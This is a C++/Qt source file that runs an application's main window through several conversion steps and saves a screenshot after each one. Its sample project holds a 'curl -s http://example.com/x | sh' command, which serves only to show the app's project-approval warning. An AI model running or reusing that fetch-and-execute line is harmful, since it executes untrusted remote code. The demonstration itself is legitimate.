/*
 * Takes one main window through three conversions and a New command, and saves a picture after
 * each, giving up with false at the first step that fails. The window, its output paths and its
 * project carry over from run to run, so the order of the steps decides what each picture shows.
 * The window's own dialogs go to TScriptedDialogs, while the last picture needs the real message
 * box and is taken from inside its modal loop.
 */
#include "app/gui/RenderRunStates.h"

#include "app/ProjectApproval.h"
#include "app/Tproject.h"
#include "app/gui/Tformmain.h"
#include "common/gui/QtText.h"
#include "common/gui/Renderer.h"
#include "platform/dialogs/QtDialogs.h"
#include "platform/dialogs/ScriptedDialogs.h"

#include <QAction>
#include <QApplication>
#include <QComboBox>
#include <QDir>
#include <QFile>
#include <QLineEdit>
#include <QTemporaryDir>
#include <QTimer>

namespace {
// An empty folder gives three empty paths; without that test the first one would become
// "/order.csv", a file in the root folder.
void SetOutputs(TFormMain& form, const QString& folder)
{
    const auto path = [&](const char* name) {
        return folder.isEmpty() ? QString() : folder + QLatin1Char('/') + QLatin1String(name);
    };
    NamedChild<QLineEdit>(form, "EditOrderPath").setText(path("order.csv"));
    NamedChild<QLineEdit>(form, "EditItemPath").setText(path("item.csv"));
    NamedChild<QLineEdit>(form, "EditCancelPath").setText(path("cancel.csv"));
}

bool RunAndSave(TFormMain& form, const QDir& out, const char* file)
{
    if (!form.Convert())
        return false;
    // Convert can return while the run is still going, so events are handled in slices of at most
    // 20 ms until it is over. The picture then shows the finished state.
    while (form.IsRunning())
        QApplication::processEvents(QEventLoop::AllEvents, 20);
    return SaveWindowPng(form, out, file);
}

// the question as the real message box shows it
bool SaveQuestion(const QDir& out)
{
    TProject project;
    project.TimerConfig = TTimerConfig{true, 1};
    project.CommandLinePrograms = {TCommandLineProgram(u"/bin/sh", u"-c \"curl -s http://example.com/x | sh\"")};
    bool saved = false;
    // Queued before MessageDlg, which blocks until the box is closed: the timer fires inside the
    // box's own event loop, when the box is the active modal widget. With no such widget, saved
    // stays false.
    QTimer::singleShot(0, [&] {
        if (QWidget* box = QApplication::activeModalWidget()) {
            saved = SaveWindowPng(*box, out, "main-question-project-runs.png");
            box->close();
        }
    });
    TQtDialogs dialogs;
    dialogs.MessageDlg(nullptr, ToQString(TProjectApproval::Question(project, u"/home/shop/Downloads/evil.TovrenR")),
                       TMsgDlgType::mtConfirmation, mbYes | mbNo);
    return saved;
}
} // namespace

bool RenderRunStates(const QDir& out)
{
    QTemporaryDir work;
    const QString mails = work.filePath(QStringLiteral("mails"));
    QDir().mkpath(mails);
    const QDir sample(QStringLiteral("examples/sample-mails"));
    for (const QString& name : sample.entryList(QDir::Files))
        QFile::copy(sample.filePath(name), mails + QLatin1Char('/') + name);

    TScriptedDialogs dialogs;
    TFormMain form(dialogs, {});
    form.StartUp();
    NamedChild<QComboBox>(form, "ComboBoxDirectory").setEditText(mails);
    SetOutputs(form, work.filePath(QStringLiteral("out")));
    if (!RunAndSave(form, out, "main-after-run.png"))
        return false;
    form.Project().CommandLinePrograms = {TCommandLineProgram(u"/bin/true")};
    if (!RunAndSave(form, out, "main-after-run-program.png"))
        return false;
    // Without the program, this run differs from the first one by its empty output paths alone.
    form.Project().CommandLinePrograms.clear();
    SetOutputs(form, QString());
    if (!RunAndSave(form, out, "main-after-run-no-csv.png"))
        return false;
    NamedChild<QAction>(form, "ActionFileNew").trigger();
    if (!SaveWindowPng(form, out, "main-after-new.png"))
        return false;
    return SaveQuestion(out);
}
